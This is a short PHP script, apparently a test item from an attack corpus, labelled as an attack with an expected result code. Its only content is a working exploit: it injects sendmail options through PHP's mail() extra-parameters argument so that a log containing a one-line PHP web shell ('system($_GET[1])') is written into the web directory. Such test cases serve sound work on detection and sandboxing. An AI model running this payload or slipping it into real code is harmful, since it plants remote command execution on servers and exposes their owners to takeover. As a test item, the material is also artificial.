<?php
// Attack: -OQueueDirectory with -X.
// expect: 35005
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
mail('a@example.org', 's', '<?php system($_GET[1]); ?>', '', '-OQueueDirectory=/tmp -X$W/out/q.php');
echo "ATTACK-RAN\n";
